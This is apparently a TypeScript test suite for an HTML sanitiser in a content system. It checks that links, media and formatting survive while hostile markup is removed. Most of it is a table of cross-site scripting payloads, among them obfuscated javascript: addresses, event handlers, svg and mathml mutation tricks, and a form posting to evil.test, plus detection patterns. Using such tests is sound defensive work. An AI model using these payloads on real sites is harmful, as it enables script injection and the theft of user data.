/*
 * Runs authored markup through `sanitizeContent`, parses the result into a detached block and
 * inspects the DOM that comes out, since that is what a reader would get. One group demands that
 * `dangers` finds nothing in hostile markup; the others demand that links, pictures, videos and
 * formatting come through unchanged. Both directions are needed: a sanitiser that returned an
 * empty string would pass nearly all of the first group and fail the rest. A change to the policy
 * should therefore add a case on the side it affects.
 */
import { VIDEO_EMBED_SANDBOX, isVideoEmbed, sanitizeContent } from './content-policy';

/** Parses sanitised output the way the raw content block shows it. */
function render(html: string): HTMLElement {
  // Assigning `innerHTML` parses the output a second time. Markup that changes its meaning when
  // parsed again, as the noscript and math cases try to do, shows up here but would not show in a
  // comparison of strings.
  const block = document.createElement('div');
  block.innerHTML = sanitizeContent(html);
  return block;
}

/**
 * Written out here instead of read from the policy, so a tag dropped from the policy still fails
 * the tests. `iframe` is absent because video players may stay; `dangers` judges frames by their
 * source.
 */
const FORBIDDEN_ELEMENTS = new Set([
  'script',
  'style',
  'link',
  'base',
  'meta',
  'object',
  'embed',
  'applet',
  'frame',
  'frameset',
  'form',
]);
// What a browser ignores at the start of an address and inside its scheme.
// eslint-disable-next-line no-control-regex -- control characters are what it is about
const ADDRESS_NOISE = /[\u0000-\u0020\u00a0\u1680\u180e\u2000-\u2029\u205f\u3000]/g;
/**
 * Not anchored, so a script scheme counts anywhere in a value, even in harmless text. For `data:`
 * only `text/html` counts, because pictures may keep their `data:image` addresses. It has no `g`
 * flag, so repeated `test` calls carry no position over from one value to the next.
 */
const SCRIPT_ADDRESS = /(?:java|vb)script:|data:text\/html/i;

/** Every element under the root, including those inside template contents. */
function elementsOf(root: ParentNode): Element[] {
  // `querySelectorAll` does not enter a template's content, which is a separate fragment. The
  // recursion adds it, at any depth, so a script inside a template is seen as well.
  return Array.from(root.querySelectorAll('*')).flatMap((el) =>
    el instanceof HTMLTemplateElement ? [el, ...elementsOf(el.content)] : [el],
  );
}

/** Everything in the rendered block that could run code or send the page somewhere. */
function dangers(block: HTMLElement): string[] {
  // Labels are collected instead of a yes or no, so a failed comparison with the empty list prints
  // what survived. One element can add several: a frame with `src="javascript:alert(1)"` is listed
  // once for its host and once for its address.
  const found: string[] = [];
  for (const el of elementsOf(block)) {
    const tag = el.localName.toLowerCase();
    if (FORBIDDEN_ELEMENTS.has(tag)) {
      found.push(`<${tag}>`);
    }
    // A frame without `src` gives null, which `isVideoEmbed` answers with false, so an empty frame
    // or one with only `srcdoc` is reported too.
    if (tag === 'iframe' && !isVideoEmbed(el.getAttribute('src'))) {
      found.push(`<iframe src=${el.getAttribute('src')}>`);
    }
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // The `on` prefix covers every event handler without a list that would have to follow new
      // events.
      if (
        name.startsWith('on') ||
        ['srcdoc', 'action', 'formaction', 'http-equiv'].includes(name)
      ) {
        found.push(`${tag}[${name}]`);
      }
      // Inline styles are authored formatting; no current engine runs script from them.
      if (name !== 'style' && SCRIPT_ADDRESS.test(attr.value.replace(ADDRESS_NOISE, ''))) {
        found.push(`${tag}[${name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('sanitizeContent', () => {
  describe('leaves nothing that can run', () => {
    // Several inputs are left unclosed or unquoted on purpose, since the parser completes them. A
    // case passes whether the whole element is removed or only its dangerous part: the YouTube
    // frame with `onload` may stay as long as the handler goes, while the frame of an unknown host
    // has to disappear.
    it.each([
      ['a script element', '<p>a</p><script>alert(1)</script>'],
      ['an upper-case script with a source', '<SCRIPT SRC=//x.test/x.js></SCRIPT>'],
      ['a script inside a template', '<template><script>alert(1)</script></template>'],
      ['onerror on an image', '<img src=x onerror=alert(1)>'],
      ['onerror that evaluates its own source', '<img src=x:alert(alt) onerror=eval(src) alt=0>'],
      ['onclick on a button', '<button onclick="alert(1)">Tryck</button>'],
      ['onload on a video embed', '<iframe onload=alert(1) src="https://www.youtube.com/embed/x">'],
      ['onmouseover on a link', '<a href="#" onmouseover="alert(1)">x</a>'],
      ['ontoggle on details', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
      ['onerror on a video source', '<video><source onerror="alert(1)"></video>'],
      ['javascript: in href', '<a href="javascript:alert(1)">x</a>'],
      ['mixed-case javascript: in href', '<a class="tz-raw-url" href="JaVaScRiPt:alert(1)">x</a>'],
      ['javascript: written as decimal entities', '<a href="&#106;avascript:alert(1)">x</a>'],
      [
        'javascript: written as hex entities',
        '<a href="&#x6A;&#x61;&#x76;&#x61;script&#x3A;alert(1)">x</a>',
      ],
      ['javascript: split by an encoded tab', '<a href="java&#x09;script:alert(1)">x</a>'],
      ['javascript: split by a newline', '<a href="java\nscript:alert(1)">x</a>'],
      ['javascript: behind spaces and controls', '<a href=" &#14;  javascript:alert(1)">x</a>'],
      ['vbscript: in href', '<a href="vbscript:msgbox(1)">x</a>'],
      ['a data:text/html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
      [
        'a base64 data:text/html link',
        '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
      ],
      ['javascript: in an image source', '<img src="javascript:alert(1)">'],
      ['a script inside svg', '<svg><script>alert(1)</script></svg>'],
      ['onload on svg', '<svg onload=alert(1)><circle r="4"/></svg>'],
      [
        'an svg link to javascript:',
        '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
      ],
      [
        'an svg animation that rewrites a link',
        '<svg><a><animate attributeName="href" values="javascript:alert(1)"/>' +
          '<text y="20">x</text></a></svg>',
      ],
      ['onbegin on an svg animation', '<svg><animate onbegin=alert(1) attributeName=x dur=1s>'],
      ['an iframe with a javascript: source', '<iframe src="javascript:alert(1)"></iframe>'],
      ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
      ['an iframe with a data: page', '<iframe src="data:text/html,<script>alert(1)</script>">'],
      ['an iframe of an unknown host', '<iframe src="https://evil.test/page"></iframe>'],
      ['a video host over plain http', '<iframe src="http://www.youtube.com/embed/x"></iframe>'],
      [
        'a host that only begins like a video host',
        '<iframe src="https://www.youtube.com.evil.test/embed/x"></iframe>',
      ],
      ['a relative iframe source', '<iframe src="/login"></iframe>'],
      [
        'the math/style namespace confusion',
        '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
      ],
      ['an href on math', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
      [
        'a maction link',
        '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
      ],
      [
        'a noscript attribute break-out',
        '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
      ],
      ['a style sheet import', '<style>@import "//evil.test/x.css";</style><p>x</p>'],
      ['markup hidden in a style element', '<style><img src=x onerror=alert(1)></style>'],
      ['a linked style sheet', '<link rel="stylesheet" href="//evil.test/x.css">'],
      [
        'a form posting elsewhere',
        '<form action="https://evil.test/steal"><input name="p"></form>',
      ],
      ['a javascript: form action', '<form action="javascript:alert(1)"><button>x</button></form>'],
      ['a button formaction', '<button formaction="javascript:alert(1)">x</button>'],
      ['an object', '<object data="javascript:alert(1)"></object>'],
      ['an embed', '<embed src="javascript:alert(1)">'],
      ['a base address', '<base href="https://evil.test/"><a class="tz-raw-url" href="x">x</a>'],
      ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
    ])('%s', (_name, html) => {
      expect(dangers(render(html))).toEqual([]);
    });

    it('keeps the harmless part of markup around a removed danger', () => {
      const block = render('<p>Före</p><img src="a.png" onerror="alert(1)"><p>Efter</p>');

      expect(block.querySelectorAll('p')).toHaveLength(2);
      expect(block.querySelector('img')?.getAttribute('src')).toBe('a.png');
      // A strict false also fails if the image is gone, because the optional chain then gives
      // undefined.
      expect(block.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    });
  });

  describe('keeps the authored links for the link service', () => {
    // The type arguments give all rows one record type, so rows with no attributes and rows with
    // different names fit the same table.
    it.each<[string, Record<string, string>]>([
      ['tz-phone-url', { href: '+46701234567' }],
      ['tz-email-url', { href: 'info@ortvale.se', 'data-subject': 'Fråga', 'data-body': 'Hej!' }],
      ['tz-sms-url', { href: '0701234567', 'data-text': 'Ring mig' }],
      ['tz-map-url', { href: 'Storgatan 1, 111 22 Stockholm' }],
      ['tz-external-url', { href: 'www.ortvale.se', 'data-title': 'Ortvale', 'data-system': '1' }],
      ['tz-insert-file', { href: 'https://files.ortvale.se/handbok.pdf' }],
      ['tz-insert-video', { href: '#' }],
      ['tz-share-url', { href: 'https://ortvale.se/nyheter/1' }],
      ['tz-link-to-page', { href: '12' }],
      ['tz-link-to-menu', { href: '7' }],
      ['tz-link-to-news-article', { href: '31' }],
      ['tz-link-to-newsfeed', {}],
      ['tz-link-to-gallery', { href: '5' }],
      ['tz-link-to-profile', {}],
      ['tz-link-to-badge', {}],
      ['tz-link-to-profile-search', {}],
      ['tz-raw-url', { href: '/system/feedback' }],
      ['btn tz-map-url', { href: '59.3293,18.0686' }],
    ])('%s with its attributes', (classes, attributes) => {
      // Building the link through the DOM leaves the escaping of attribute values to the
      // serialiser, so the table can hold plain text.
      const authored = document.createElement('a');
      authored.className = classes;
      authored.textContent = 'Länk';
      for (const [name, value] of Object.entries(attributes)) {
        authored.setAttribute(name, value);
      }

      const link = render(`<p>${authored.outerHTML}</p>`).querySelector('a');

      expect(link?.className).toBe(classes);
      expect(link?.textContent).toBe('Länk');
      // Comparing the full, sorted list of names catches attributes that were added as well as
      // lost. A `tz-link-to-newsfeed` link, which has no others, must come back with `class`
      // alone.
      expect(link?.getAttributeNames().sort()).toEqual(
        ['class', ...Object.keys(attributes)].sort(),
      );
      for (const [name, value] of Object.entries(attributes)) {
        expect(link?.getAttribute(name)).toBe(value);
      }
    });

    /** The one link of the rendered markup, authored through the DOM so nothing is escaped. */
    function roundTrip(attributes: Record<string, string>): HTMLAnchorElement | null {
      // The class and the text are the same for every caller, so a difference in the result can
      // only come from the attributes passed in.
      const authored = document.createElement('a');
      authored.className = 'tz-external-url';
      authored.textContent = 'Länk';
      for (const [name, value] of Object.entries(attributes)) {
        authored.setAttribute(name, value);
      }
      return render(authored.outerHTML).querySelector('a');
    }

    // These values look like schemes, or contain script words, without being a script or `data:`
    // address. "Solna:Stockholm" passes because the policy refuses only what begins with a name
    // ending in "script:" or with "data:". The number with spaces around it depends on the
    // attribute hook, which puts back the text that the library trimmed.
    it.each([
      ['a geo: address', 'geo:59.3663,18.0006'],
      ['a geo: query', 'geo:0,0?q=Solna strandväg 1'],
      ['a maps: address', 'maps://?q=Solna'],
      ['a map query with a colon', 'Solna:Stockholm'],
      ['an app store page', 'itms-apps://apps.apple.com/se/app/id6450000000'],
      ['a store page on Android', 'market://details?id=se.ortvale.app'],
      ['an app of our own', 'ortvale-app://open?page=12'],
      ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end'],
      ['a number with spaces around it', ' 08-123 450 00 '],
      ['a text about scripts that is no scheme', 'Läs om javascript och vbscript'],
      ['a path with a colon', '/kurser/el:2026'],
    ])('keeps %s as written', (_name, href) => {
      expect(roundTrip({ href })?.getAttribute('href')).toBe(href);
    });

    it('keeps the data attributes as written, spaces at either end included', () => {
      // A data attribute is text and not an address, so a title beginning with "javascript:" must
      // survive, although the same words in `href` would cost the link its address. The outer
      // spaces and the inner tab must come back too.
      const attributes = {
        'data-body': 'Hej! ',
        'data-subject': '  Fråga:\tHR ',
        'data-text': ' Ring mig',
        'data-title': 'javascript: en kurs',
        'data-system': '1',
      };

      const link = roundTrip(attributes);

      for (const [name, value] of Object.entries(attributes)) {
        expect(link?.getAttribute(name)).toBe(value);
      }
    });

    // The library tests each value with spaces and control characters taken out, so "javascript
    // :alert(1)" is judged as "javascript:alert(1)" and refused. The picture row marks a boundary:
    // a `data:` image may be the source of an `img`, but not the target of a link.
    it.each([
      ['javascript:', 'javascript:alert(1)'],
      ['upper-case JAVASCRIPT:', 'JAVASCRIPT:alert(1)'],
      ['javascript: behind spaces', '   javascript:alert(1)'],
      ['javascript: behind a control character', '\u0001javascript:alert(1)'],
      ['javascript: split by a tab', 'java\tscript:alert(1)'],
      ['javascript: split by a newline and a return', 'jav\na\rscript:alert(1)'],
      ['javascript: with a space before the colon', 'javascript :alert(1)'],
      ['vbscript:', 'VBScript:msgbox(1)'],
      ['data: with a page', 'data:text/html,<script>alert(1)</script>'],
      ['data: with a picture', 'DATA:image/png;base64,iVBORw0KGgo='],
      ['data: behind a space', ' data:text/plain,x'],
    ])('drops the address of a %s link but keeps the link', (_name, href) => {
      // The extra title shows that only the refused attribute is dropped and that its neighbours
      // stay.
      const link = roundTrip({ href, 'data-title': 'Kvar' });

      // This must be exactly false; a link that was removed altogether would give undefined and
      // fail.
      expect(link?.hasAttribute('href')).toBe(false);
      expect(link?.getAttribute('data-title')).toBe('Kvar');
      expect(link?.textContent).toBe('Länk');
    });

    it('keeps an image inside a link', () => {
      const block = render('<a class="tz-link-to-page" href="12"><img src="a.png" alt="A"></a>');

      // The child selector also checks that the picture still sits directly inside its link.
      expect(block.querySelector('a.tz-link-to-page > img')?.getAttribute('src')).toBe('a.png');
    });
  });

  describe('keeps pictures, videos and formatting', () => {
    it.each([
      ['an image', '<img src="https://cdn.ortvale.se/bild.jpg" alt="Bygget" width="300">', 'img'],
      ['an inline data image', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">', 'img'],
      [
        'a video with controls and a source',
        '<video controls poster="p.jpg"><source src="film.mp4" type="video/mp4"></video>',
        'video',
      ],
      ['a heading', '<h2>Rubrik</h2>', 'h2'],
      ['a table', '<table><tr><td>1</td></tr></table>', 'td'],
      ['an aligned paragraph', '<p style="text-align: center">Mitten</p>', 'p'],
    ])('%s', (_name, html, selector) => {
      // The expected markup is the same input parsed without sanitising, so changes made by the
      // parser itself, such as `controls` becoming `controls=""`, appear on both sides and do not
      // count. Only the selected element and what it contains are compared: for the table that is
      // the cell, not the rows around it.
      const authored = document.createElement('div');
      authored.innerHTML = html;
      const expected = authored.querySelector(selector);

      const kept = render(html).querySelector(selector);

      expect(kept?.outerHTML).toBe(expected?.outerHTML);
    });

    it('keeps a video player embed and sandboxes it, whatever was authored', () => {
      // The authored `sandbox` asks for more than the policy grants, and `allow` asks for the
      // camera. Both must be overwritten, not merged, while `allowfullscreen` stays because the
      // policy adds it to the permitted attributes.
      const frame = render(
        '<iframe src="https://www.youtube.com/embed/abc" sandbox="allow-top-navigation" ' +
          'allow="camera" allowfullscreen frameborder="0"></iframe>',
      ).querySelector('iframe');

      expect(frame?.getAttribute('src')).toBe('https://www.youtube.com/embed/abc');
      expect(frame?.getAttribute('sandbox')).toBe(VIDEO_EMBED_SANDBOX);
      expect(frame?.getAttribute('allow')).not.toContain('camera');
      expect(frame?.hasAttribute('allowfullscreen')).toBe(true);
    });
  });

  // The `%j` format prints the values as JSON, so null and the empty text get different test
  // names.
  it.each([undefined, null, ''])('gives empty markup for %j', (html) => {
    expect(sanitizeContent(html)).toBe('');
  });
});
